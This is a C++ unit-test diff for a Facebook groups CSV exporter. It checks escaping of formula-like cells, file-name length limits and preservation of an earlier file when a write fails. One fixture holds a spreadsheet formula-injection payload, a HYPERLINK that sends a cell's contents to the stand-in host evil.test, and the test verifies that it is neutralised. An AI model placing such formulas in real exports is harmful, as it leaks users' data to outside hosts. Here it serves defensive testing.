@@ -8,6 +8,7 @@
 #include <gtest/gtest.h>
 
 #include "facebook/groups_csv.hpp"
+#include "support/files.hpp"
 #include "unit/facebook/groups_fixture.hpp"
 
 namespace {
@@ -192,6 +193,62 @@ TEST(FbGroupsCsv, ImportCommand) {
     EXPECT_EQ(bad.error(), c.error);
   }
   EXPECT_EQ(e.shell.events().count("fb-groups-changed"), 1u);
+}
+
+TEST(FbGroupsCsv, FormulaLikeCellsStayTextAndReadBackUnchanged) {
+  const std::vector<std::string> names = {"=HYPERLINK(\"http://evil.test/?\"&A1,\"Bấm\")", "+Chợ", "-Chợ-", "@Chợ",
+                                          "'=1", "'Chợ"};
+  std::vector<records::FbGroup> groups;
+  for (std::size_t i = 0; i < names.size(); ++i) {
+    records::FbGroup g;
+    g.name = names[i];
+    g.fb_id = "-grp" + std::to_string(i);
+    g.url = "https://www.facebook.com/groups/" + g.fb_id + "/";
+    g.members = "=1+" + std::to_string(i);
+    groups.push_back(g);
+  }
+  const std::string csv = facebook::groups_csv(groups);
+  EXPECT_NE(csv.find("\r\n\"'=HYPERLINK(\"\"http://evil.test/?\"\"&A1,\"\"Bấm\"\")\",https://www.facebook.com/groups/-grp0/,"
+                     "'-grp0,,Có,'=1+0,"),
+            std::string::npos)
+      << csv;
+  EXPECT_NE(csv.find("\r\n''=1,"), std::string::npos) << csv;
+  EXPECT_NE(csv.find("\r\n'Chợ,"), std::string::npos) << csv;
+  auto back = facebook::parse_groups_text(csv.substr(3)); // without the byte-order mark, as the import reads it
+  ASSERT_EQ(back.size(), names.size());
+  for (std::size_t i = 0; i < names.size(); ++i) {
+    EXPECT_EQ(back[i].name, names[i]);
+    EXPECT_EQ(back[i].fb_id, "-grp" + std::to_string(i));
+  }
+}
+
+TEST(FbGroupsCsv, LongAccountNamesFitTheFileSystem) {
+  std::string name;
+  for (int i = 0; i < 300; ++i) name += "Đ";
+  const std::string file = facebook::groups_csv_name(name, 1772420400);
+  EXPECT_LE(file.size(), 255u);
+  EXPECT_TRUE(file.starts_with("nhom-facebook-ĐĐ")) << file;
+  EXPECT_TRUE(file.ends_with("Đ-20260302-1000.csv")) << file;
+}
+
+TEST(FbGroupsCsv, AFailedWriteKeepsTheEarlierFile) {
+  Env e;
+  e.fb_account("f1");
+  for (int i = 0; i < 400; ++i)
+    e.group("f1", "r" + std::to_string(i), std::to_string(100000 + i), "Nhóm mua bán số " + std::to_string(i));
+  const auto path = e.dir / "nhom-facebook-Acc-f1-20260302-1000.csv";
+  const std::string earlier = "Tên,URL\r\nCũ,https://www.facebook.com/groups/1/\r\n";
+  write(path, earlier);
+  const auto before = support::entries(e.dir);
+  std::expected<std::string, std::string> r;
+  {
+    support::FileSizeCap cap(20480);
+    r = facebook::export_groups(*e.state, "f1", e.dir.string());
+  }
+  ASSERT_FALSE(r);
+  EXPECT_EQ(r.error(), "ghi file: File too large");
+  EXPECT_EQ(slurp(path), earlier);
+  EXPECT_EQ(support::entries(e.dir), before);
 }
 
 TEST(FbGroupsCsv, ExportCommand) {
